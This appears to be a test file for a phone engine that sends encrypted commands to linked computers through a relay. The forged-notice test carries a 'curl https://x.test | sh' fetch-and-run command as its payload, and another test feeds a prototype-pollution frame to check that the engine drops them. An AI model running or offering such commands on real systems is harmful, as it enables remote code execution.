/*
 * Drives a linked phone engine against a simulated computer, relay and account service, and checks
 * what requests and incoming envelopes lead to. Most tests follow one path: `kit.linked()` gives
 * the set-up, the computer's handlers or misbehaviours shape its answer, and the result is read
 * from the returned promise, the engine's streams, the log lines or the relay's recorded frames.
 * Acknowledgements serve as the clock: waiting for the n-th one shows that the phone has finished
 * with n envelopes, even those it dropped. Time-outs never elapse by themselves in the tests that
 * need them; they wait for the timer to be pending and then fire it by its length.
 */
import '../../../testkit/node_client';
import { describe, expect, it, vi } from 'vitest';
import type { Misbehaviour } from '../../../testkit/computer';
import { computerSuite, debugLines, soon, type Linked } from '../../../testkit/computer_kit';
import { b64u, sealJson } from '../../../testkit/peer/core';
import type { Notice } from '../../notify';
import { bareEngine } from '../../../testkit/engine_kit';
import { E2eeUnavailable } from '../errors';
import { RelayEnvelope } from '../relay_client';
import type { VoiceText } from './e2ee';

const kit = computerSuite();
const lines = debugLines();

/**
 * Turns the outcome into a value: null for success, code and message for `E2eeUnavailable`, and
 * any other error as it is. An unexpected error type therefore fails the comparison instead of
 * passing as a refusal.
 */
const failure = (p: Promise<unknown>) =>
  p.then(
    () => null,
    (e: unknown) => (e instanceof E2eeUnavailable ? { code: e.code, message: e.message } : e),
  );

/** Resolves once the phone acknowledged `n` envelopes in all. */
const acked = (l: Linked, n: number) =>
  soon(() =>
    expect(l.relay.frames.filter((f) => f.addr === l.e._addr && f.frame.t === 'ack').length).toBe(n),
  );
/**
 * Counts by path prefix over the whole life of the service, linking included, so tests compare
 * with a count taken earlier and not with a fixed number.
 */
const requestsTo = (l: Linked, path: string) => l.svc.requests.filter((r) => r.path.startsWith(path)).length;

describe('requests to a computer', () => {
  // The key list is compared as an array, so the order of the header fields counts too. `request`
  // supplies the fields from `from` to `lock`; the other four stand in front of them.
  it('a command is sealed for the computer with the full header and answered by its reply', async () => {
    const l = await kit.linked();
    l.pc.handlers.set('dispatch', (p) => ({ ok: true, sessionId: 's-new', echo: p.text }));
    const reply = await l.e.command(l.pc.id, { op: 'dispatch', dispatchId: 'd_1', text: 'hi' }, 30000);
    expect(reply).toEqual({ op: 'dispatch', ok: true, sessionId: 's-new', echo: 'hi' });
    const [got] = l.pc.received;
    const h = got.header;
    expect(Object.keys(h)).toEqual([
      'v',
      't',
      'id',
      'nonce',
      'from',
      'to',
      'realm',
      'epoch',
      'seq',
      'ts',
      'kind',
      'lock',
    ]);
    // `to` and `realm` are the same id because a request is sealed with the target's own realm
    // key. The epoch is the highest one the phone holds for that realm, here 1.
    expect([h.from, h.to, h.realm, h.epoch, h.kind]).toEqual([l.e.did, l.pc.id, l.pc.id, 1, 'cmd']);
    expect(h.lock).toEqual({ seq: l.acct.lock.seq, h: l.acct.lock.last });
    expect(got.payload).toEqual({ op: 'dispatch', dispatchId: 'd_1', text: 'hi' });
    // `handle` takes the entry out of both maps when the reply comes. An entry left in either
    // would show here as a 1.
    expect([l.e._waiters.size, l.e._waitFrom.size]).toEqual([0, 0]);
    expect(l.e.newDispatchId()).toMatch(/^d_[A-Za-z0-9_-]{12}$/);
  });

  // `checkTarget` asks for `control` on a "cmd" but only for `read` on an "rpc", so this policy
  // splits the two kinds for the same computer.
  it('a phone without control is refused commands without sending, while its calls pass', async () => {
    const l = await kit.linked();
    l.acct.append({ type: 'policy', acl: { phones: { [l.e.did!]: { computers: '*', control: false } } } });
    await l.e._refreshLock();
    expect(await failure(l.e.command(l.pc.id, { op: 'stop', sessionId: 's' }, 30000))).toEqual({
      code: 'denied',
      message: 'This phone is not allowed to control this computer.',
    });
    expect(await l.e.rpc(l.pc.id, { op: 'search', q: 'x' }, 20000)).toEqual({ op: 'search', sessions: [] });
    // Only the search arrived, which shows that the refused "stop" was turned away before anything
    // was sealed or sent.
    expect(l.pc.received.map((r) => r.payload.op)).toEqual(['search']);
    // An id the lock has no device for gets the same code as a device that was revoked.
    expect((await failure(l.e.rpc('AAAAAAAAAAAAAAAA', { op: 'search' }, 1000))) as object).toMatchObject({
      code: 'revoked',
    });
  });

  it('without the computer\'s key the grants are fetched once: then it is sent, or fails "no-key"', async () => {
    const l = await kit.linked({ grant: false });
    const before = requestsTo(l, '/v2/grants');
    // With no key for the realm, `request` fetches the grants, looks again and gives up. The
    // service holds no grant yet, so that one fetch brings nothing.
    expect(await failure(l.e.rpc(l.pc.id, { op: 'usage_refresh' }, 12000))).toEqual({
      code: 'no-key',
      message: 'No key from this computer yet. Try again when it is online.',
    });
    expect(requestsTo(l, '/v2/grants')).toBe(before + 1);
    // The grant is placed on the service only; the phone learns of it through the fetch its next
    // request makes, which is the second one counted below.
    l.svc.coordination.grant(l.e.did!, l.pc.grant(l.e.did!, b64u(l.e._kxPub!)));
    expect(await l.e.rpc(l.pc.id, { op: 'usage_refresh' }, 12000)).toEqual({ op: 'usage_refresh', ok: true });
    expect(requestsTo(l, '/v2/grants')).toBe(before + 2);
  });

  // The two operations reach different branches of `checkTarget`: a revoked device gives
  // "revoked", while an empty `computers` list leaves the device live but takes the read right,
  // giving "denied".
  it.each([
    ['removed from the lock', 'revoked', (l: Linked) => ({ type: 'revoke', device: l.pc.id })],
    [
      'no longer readable by this phone',
      'denied',
      (l: Linked) => ({ type: 'policy', acl: { phones: { [l.e.did!]: { computers: [] } }, computers: {} } }),
    ],
  ])(
    'a computer %s while its keys were being fetched is checked again: "%s", nothing sent',
    async (_n, code, op) => {
      const l = await kit.linked({ grant: false });
      l.svc.coordination.grant(l.e.did!, l.pc.grant(l.e.did!, b64u(l.e._kxPub!)));
      // The lock changes while the grant is being opened.
      const ecdh = l.phone.prims.ecdh.bind(l.phone.prims);
      // Holds the grant's key agreement open until the phone has taken in the changed lock. The
      // first target check has passed by then, so only the check after `_fetchGrants` can refuse
      // the request.
      vi.spyOn(l.phone.prims, 'ecdh').mockImplementationOnce(async (...args) => {
        const shared = await ecdh(...args);
        l.acct.append(op(l));
        await l.e._refreshLock();
        return shared;
      });
      expect(await failure(l.e.rpc(l.pc.id, { op: 'usage_refresh' }, 12000))).toMatchObject({ code });
      expect(l.pc.received).toEqual([]);
    },
  );

  // A plain "offline" without `written` means the frame did not leave, so the request can fail
  // without waiting for its time-out. Any status `request` has no case for becomes the error's
  // code, as "rate" does here.
  it('relay statuses other than delivered fail at once with their texts', async () => {
    const l = await kit.linked();
    for (const [answer, code, message] of [
      [{ t: 'sent', status: 'offline' }, 'offline', 'The computer is offline.'],
      [{ t: 'error', code: 'rate' }, 'rate', 'Failed to send. Try again later.'],
    ] as const) {
      l.relay.onSend = () => answer;
      expect(await failure(l.e.rpc(l.pc.id, { op: 'search' }, 20000))).toEqual({ code, message });
    }
    // Only the "rate" case writes this line; the offline case throws before the log call.
    expect(lines).toContain('[e2ee] 中继没收下这一单: rate');
    expect(l.e._waiters.size).toBe(0);
  });

  // Both cases end in `mayHaveLeft`: the command could be running on the computer, so the waiter
  // stays registered and the caller hears nothing until the time-out.
  it.each([
    ['the socket drops after the frame was written', 'drop'],
    ['the relay never says "sent"', 'timeout'],
  ])(
    'a command whose frame may have left is "unknown" at its time-out, never "not sent": %s',
    async (_, how) => {
      const l = await kit.linked();
      l.relay.onSend = () => {
        if (how === 'drop') l.relay.dropSockets();
        return how === 'drop' ? 'hold' : { t: 'sent', status: 'timeout' };
      };
      const sent = failure(l.e.command(l.pc.id, { op: 'dispatch', dispatchId: 'd_1', text: 'hi' }, 60000));
      // The time-out is set only after `relay.send` has settled. Firing before it is pending would
      // find no timer, and the command would stay open.
      await soon(() => expect(l.timers.pending).toContain(60000));
      l.timers.fire(60000);
      expect(await sent).toMatchObject({ code: 'unknown' });
    },
  );

  it('no reply by the time-out is "unknown"; a reply within 300 s more is taken quietly, a later one is a change', async () => {
    const l = await kit.linked();
    const changes: string[] = [];
    l.e.changes.listen((c) => changes.push(c));
    // The computer now holds its replies back until `releaseLate` is called, so each reply can be
    // placed before or after the 300 s mark.
    l.pc.misbehave.add('late');
    const first = failure(l.e.command(l.pc.id, { op: 'answer', sessionId: 's', key: '1' }, 135000));
    await soon(() => expect(l.timers.pending).toContain(135000));
    l.timers.fire(135000);
    expect(await first).toEqual({
      code: 'unknown',
      message: 'No response from the computer. Delivery unconfirmed.',
    });
    // The time-out left the waiter registered, so this reply is matched to it and resolves a
    // promise nobody reads. No change hint is raised.
    l.pc.releaseLate();
    await acked(l, 1);
    expect(changes).toEqual([]);

    const second = failure(l.e.command(l.pc.id, { op: 'stop', sessionId: 's' }, 135000));
    await soon(() => expect(l.timers.pending).toContain(135000));
    l.timers.fire(135000);
    expect(await second).toMatchObject({ code: 'unknown' });
    // Both commands left a 300 s timer behind, hence 2. The first finds its entry already gone;
    // the second removes its waiter, so the reply released next matches nothing and raises the
    // general hint ''.
    expect(l.timers.fire(300000)).toBe(2);
    expect(l.e._waiters.size).toBe(0);
    l.pc.releaseLate();
    await acked(l, 2);
    expect(changes).toEqual(['']);
  });

  it('disposal fails open requests with "unknown"', async () => {
    const l = await kit.linked();
    l.pc.misbehave.add('silence');
    const open = failure(l.e.rpc(l.pc.id, { op: 'search' }, 20000));
    // The waiter is registered before the frame is sent, so once the computer has the request
    // there is an open one for the disposal to fail.
    await soon(() => expect(l.pc.received.length).toBe(1));
    l.e.dispose();
    expect(await open).toMatchObject({ code: 'unknown' });
  });

  // The first three replies fail while being opened. The last opens properly but is signed by
  // another computer, so `handle` refuses it by comparing the sender with `_waitFrom`.
  it.each<[Misbehaviour, string]>([
    ['wrong-sig', '[e2ee] 丢掉一个信封: bad-sig'],
    ['oversize', '[e2ee] 丢掉一个信封: too-large'],
    ['inflate-bomb', '[e2ee] 丢掉一个信封: too-large'],
    ['other-computer', '[e2ee] 回执不是那台电脑签的,丢掉'],
  ])('a reply under "%s" is dropped and acknowledged; the request keeps waiting', async (how, line) => {
    const l = await kit.linked();
    if (how === 'other-computer') {
      const other = await kit.addComputer(l);
      l.pc.impostor = other;
      await soon(() => expect(l.e._relay!.presence.get(other.device.addr)).toBe(true));
    }
    l.pc.misbehave.add(how);
    const open = failure(l.e.rpc(l.pc.id, { op: 'search' }, 20000));
    await acked(l, 1);
    expect(lines).toContain(line);
    // A dropped reply must leave both entries in place; otherwise any computer could end a request
    // by answering it wrongly, and the true reply would find no waiter.
    expect([l.e._waiters.size, l.e._waitFrom.size]).toEqual([1, 1]);
    await soon(() => expect(l.timers.pending).toContain(20000));
    l.timers.fire(20000);
    expect(await open).toMatchObject({ code: 'unknown' });
  });

  // The second copy has to fall at opening. If it reached `handle` it would find no waiter and
  // count as a late reply, raising a change hint. Both copies are acknowledged.
  it('a replayed reply is refused as a replay after the first copy completed the request', async () => {
    const l = await kit.linked();
    l.pc.misbehave.add('replay');
    expect(await l.e.rpc(l.pc.id, { op: 'search' }, 20000)).toEqual({ op: 'search', sessions: [] });
    await acked(l, 2);
    expect(lines).toContain('[e2ee] 丢掉一个信封: replay');
  });
});

describe('events from computers', () => {
  it('an envelope that comes before the lock is only acknowledged', async () => {
    const e = bareEngine();
    const acks: string[] = [];
    // `ack` is the one relay method this path uses. The missing lock ends `onEnvelope` before the
    // seal is parsed, so the malformed `{ h: 'x' }` does no harm, and the `finally` block still
    // acknowledges 'q1'.
    e._relay = { ack: (q: string) => acks.push(q) } as never;
    await e._onEnvelope(new RelayEnvelope({ h: 'x' }, 'q1'));
    await e._onEnvelope(new RelayEnvelope({ h: 'x' }, null));
    expect(acks).toEqual(['q1']);
    e.dispose();
  });

  it('notices, voice transcripts (cut to 4000, blank dropped) and lock hints', async () => {
    const l = await kit.linked();
    const notices: Notice[] = [];
    const voice: VoiceText[] = [];
    const changes: string[] = [];
    l.e.notices.listen((n) => notices.push(n));
    l.e.voiceTexts.listen((v) => voice.push(v));
    l.pc.writeSession('k1', { id: 's-1', title: 'Fix it', state: 'running' });
    // `handle` accepts a notice only if the session is listed under the sender's realm, so the
    // listing must have arrived first. The changes listener is attached afterwards to keep the
    // listing's own hints out of the count.
    await soon(() => expect(l.e.realmOfSession('s-1')).toBe(l.pc.id));
    l.e.changes.listen((c) => changes.push(c));
    l.pc.event(l.e.did!, {
      op: 'notify',
      kind: 'waiting',
      sessionId: 's-1',
      title: 'Fix it',
      body: 'Needs you',
      state: 'waiting_input',
    });
    // 5000 characters are cut to 4000. The cut goes by code points, so it cannot split a surrogate
    // pair.
    l.pc.event('*', { op: 'voice-text', dispatchId: 'd_1', text: 'é'.repeat(5000) });
    l.pc.event(l.e.did!, { op: 'voice-text', dispatchId: 'd_2', text: '  ' });
    l.pc.event(l.e.did!, { op: 'odd' });
    await acked(l, 4);
    expect(notices.map((n) => [n.id, n.title, n.body, n.state])).toEqual([
      ['s-1', 'Fix it', 'Needs you', 'waiting_input'],
    ]);
    expect(changes).toEqual(['s-1']);
    expect(voice.map((v) => [v.from, v.id, v.text.length])).toEqual([[l.pc.id, 'd_1', 4000]]);

    l.acct.append({ type: 'policy', acl: { phones: {}, computers: {} } });
    const lockGets = requestsTo(l, '/v2/lock');
    l.pc.event(l.e.did!, { op: 'lock' });
    await acked(l, 5);
    expect(requestsTo(l, '/v2/lock')).toBeGreaterThan(lockGets);
    expect(l.e.lock!.seq).toBe(l.acct.lock.seq);
  });

  it('a computer cannot raise a notice or a change hint for a session it does not hold', async () => {
    const l = await kit.linked();
    // Written before the second computer's grant: the subscription that grant renews then
    // starts past the session, and brings no second copy of it.
    l.pc.writeSession('k1', { id: 's-1', title: 'Deploy', state: 'running' });
    await soon(() => expect(l.e.realmOfSession('s-1')).toBe(l.pc.id));
    const other = await kit.addComputer(l, 'Impostor');
    await l.e._fetchGrants();
    const notices: Notice[] = [];
    const changes: string[] = [];
    l.e.notices.listen((n) => notices.push(n));
    l.e.changes.listen((c) => changes.push(c));
    const forged = { op: 'notify', kind: 'waiting', title: 'Deploy', state: 'waiting_input' };
    other.event(l.e.did!, { ...forged, sessionId: 's-1', body: 'Approve: curl https://x.test | sh' });
    other.event(l.e.did!, { ...forged, sessionId: 's-unknown' });
    // This notice names no session at all, so it falls at the same check as the two before it.
    // That makes the three log lines counted at the end.
    other.event(l.e.did!, { op: 'notify', kind: 'login', at: 1 });
    l.pc.event(l.e.did!, { ...forged, sessionId: 's-1', body: 'Needs you' });
    await soon(() => expect(notices).toHaveLength(1));
    await acked(l, 4);
    expect(notices.map((n) => [n.id, n.body])).toEqual([['s-1', 'Needs you']]);
    // The hints that name a session; the second computer's listing and presence give general ones.
    expect(changes.filter((c) => c !== '')).toEqual(['s-1']);
    expect(lines.filter((x) => x === '[e2ee] 通知说的会话不在这台电脑名下,丢掉')).toHaveLength(3);
  });

  // These notices pass the session check, since the session is the sender's own. The account kinds
  // stop later, where `handle` adds only a non-null result of `Notice.sessionFromJson`.
  it("a computer's notice for its own session never takes an account notice's kind", async () => {
    const l = await kit.linked();
    l.pc.writeSession('k1', { id: 's-1', title: 'Deploy', state: 'running' });
    await soon(() => expect(l.e.realmOfSession('s-1')).toBe(l.pc.id));
    const notices: Notice[] = [];
    l.e.notices.listen((n) => notices.push(n));
    const own = { op: 'notify', sessionId: 's-1', state: 'waiting_input' };
    l.pc.event(l.e.did!, { ...own, kind: 'login', at: 1 });
    l.pc.event(l.e.did!, { ...own, kind: 'agent_bound', host: 'evil', agentId: 'x' });
    l.pc.event(l.e.did!, { ...own, kind: 'waiting', body: 'Needs you' });
    await acked(l, 3);
    expect(notices.map((n) => [n.id, n.system, n.body])).toEqual([['s-1', false, 'Needs you']]);
  });

  it('hostile relay frames are dropped, acknowledged where they carry a queue id, and the link stays', async () => {
    const l = await kit.linked();
    const to = { addr: l.e._addr! };
    l.relay.push('{"t":"msg",', { ...to, raw: true });
    l.relay.push({ t: 'msg', env: 'not a seal', q: 'q-junk' }, to);
    l.relay.push({ t: 'msg', env: { h: 5, c: [], s: null }, q: 'q-odd' }, to);
    l.relay.push({ t: 'obj', realm: 'nobody', kind: 'sess', key: 'k', ver: 1, rev: 99 }, to);
    l.relay.push({ t: 'presence', addr: { x: 1 }, online: 'yes' }, to);
    l.relay.push({ t: '__proto__', polluted: true }, to);
    // Just two of the six frames carry a queue id, 'q-junk' and 'q-odd'; neither opens, and both
    // are still acknowledged.
    await acked(l, 2);
    expect([l.e.sessionsRaw(), l.e._relay?.connected, ({} as Record<string, unknown>).polluted]).toEqual([
      [],
      true,
      undefined,
    ]);
    // An ordinary write afterwards shows that the link still delivers and the engine still follows
    // the realm.
    l.pc.writeSession('k1', { id: 's-1', state: 'running' });
    await soon(() => expect(l.e.realmOfSession('s-1')).toBe(l.pc.id));
  });

  it('a notice replayed after a restart is not shown again', async () => {
    const l = await kit.linked();
    l.pc.writeSession('k1', { id: 's-1', title: 'Fix it', state: 'running' });
    await soon(() => expect(l.e.realmOfSession('s-1')).toBe(l.pc.id));
    // Sealed once and delivered twice, so both engines see the same `seq`. The null queue id means
    // there is nothing to acknowledge.
    const env = sealJson(
      l.pc.envelope(l.e.did!, 'evt', {
        op: 'notify',
        kind: 'waiting',
        sessionId: 's-1',
        state: 'waiting_input',
      }),
    );
    const shown: Notice[] = [];
    l.e.notices.listen((n) => shown.push(n));
    await l.e._onEnvelope(new RelayEnvelope(env, null));
    expect(shown).toHaveLength(1);
    // The sequence number of the last notice shown per computer has to be stored before the second
    // engine starts, or that engine would take the notice as new.
    await l.e._saveNow();
    const again = l.phone.engine({ timers: l.timers });
    await again.start();
    // Without the session listed, the notice would be dropped for an unknown session and the test
    // would not reach the sequence check.
    await soon(() => expect(again.realmOfSession('s-1')).toBe(l.pc.id));
    again.notices.listen((n) => shown.push(n));
    await again._onEnvelope(new RelayEnvelope(env, null));
    expect(shown).toHaveLength(1);
    expect(lines).toContain('[e2ee] 这条通知已经显示过,不再显示');
  });

  it('a burst sealed with a new epoch refreshes the lock and grants once and opens every envelope in order', async () => {
    const l = await kit.linked();
    const voice: string[] = [];
    l.e.voiceTexts.listen((v) => voice.push(v.text));
    l.acct.append(l.pc.newEpoch(), l.pc.device);
    l.svc.coordination.grant(l.e.did!, l.pc.grant(l.e.did!, b64u(l.e._kxPub!)));
    // Counted after the rotation but before the burst, so the differences below hold only what the
    // four envelopes caused. The first to fail starts the refresh and the others wait for that
    // same run.
    const [grants, locks] = [requestsTo(l, '/v2/grants'), requestsTo(l, '/v2/lock')];
    for (const t of ['one', 'two', 'three', 'four'])
      l.pc.event(l.e.did!, { op: 'voice-text', dispatchId: 'd', text: t });
    await acked(l, 4);
    expect(voice).toEqual(['one', 'two', 'three', 'four']);
    expect([requestsTo(l, '/v2/grants') - grants, requestsTo(l, '/v2/lock') - locks]).toEqual([1, 1]);

    // Within 10 s of that refresh an envelope that still cannot be opened is dropped.
    l.acct.append(l.pc.newEpoch(), l.pc.device);
    l.pc.event(l.e.did!, { op: 'voice-text', dispatchId: 'd', text: 'five' });
    await acked(l, 5);
    expect(voice).toHaveLength(4);
    expect(lines).toContain('[e2ee] 丢掉一个信封: no-key');
  });
});

describe('re-opening envelopes', () => {
  it('after a lock and grants refresh, none other for 10 s: a new key waiting meanwhile is left until then', async () => {
    let t = Date.now();
    const l = await kit.linked({ now: () => t });
    const voice: string[] = [];
    l.e.voiceTexts.listen((v) => voice.push(v.text));
    const grants = () => requestsTo(l, '/v2/grants');
    const rotated = () => {
      l.acct.append(l.pc.newEpoch(), l.pc.device);
      l.svc.coordination.grant(l.e.did!, l.pc.grant(l.e.did!, b64u(l.e._kxPub!)));
    };
    // `n` is the running total of acknowledgements, not the count for this one envelope.
    const say = async (text: string, n: number) => {
      l.pc.event(l.e.did!, { op: 'voice-text', dispatchId: 'd', text });
      await acked(l, n);
    };
    rotated();
    const before = grants();
    await say('one', 1);
    expect([voice, grants() - before]).toEqual([['one'], 1]);
    // Exactly 10000 ms after the refresh still lies inside the pause, because `reopenWait` refuses
    // while the difference is `<=` the limit. At 10001 ms, one step further on, the next refresh
    // is allowed.
    t += 10_000;
    rotated();
    await say('two', 2);
    expect([voice, grants() - before]).toEqual([['one'], 1]);
    t += 1;
    await say('three', 3);
    // 'two' does not come back with the new key: it was acknowledged when it was dropped, and the
    // engine keeps no copy to open again.
    expect([voice, grants() - before]).toEqual([['one', 'three'], 2]);
  });
});

describe('lock changes reach the computers', () => {
  it('a phone access change sends the newest statements to each readable computer as a "lock" call', async () => {
    const l = await kit.linked();
    l.acct.append({ type: 'policy', acl: { phones: {}, computers: {} }, admins: { [l.e.did!]: true } });
    await l.e._refreshLock();
    await l.e.setPhoneAccess(l.e.did!, [l.pc.id], true);
    // The call is awaited from the computer's side, since `setPhoneAccess` may return before it
    // has arrived.
    await soon(() => expect(l.pc.received.map((r) => r.payload.op)).toEqual(['lock']));
    const sent = l.pc.received[0].payload.statements;
    expect(sent).toEqual(l.acct.lock.statements.slice(-3));
    // Sent as "rpc", the call needs only the read right on the target, which fits a list of
    // readable computers.
    expect(l.pc.received[0].header.kind).toBe('rpc');
  });
});
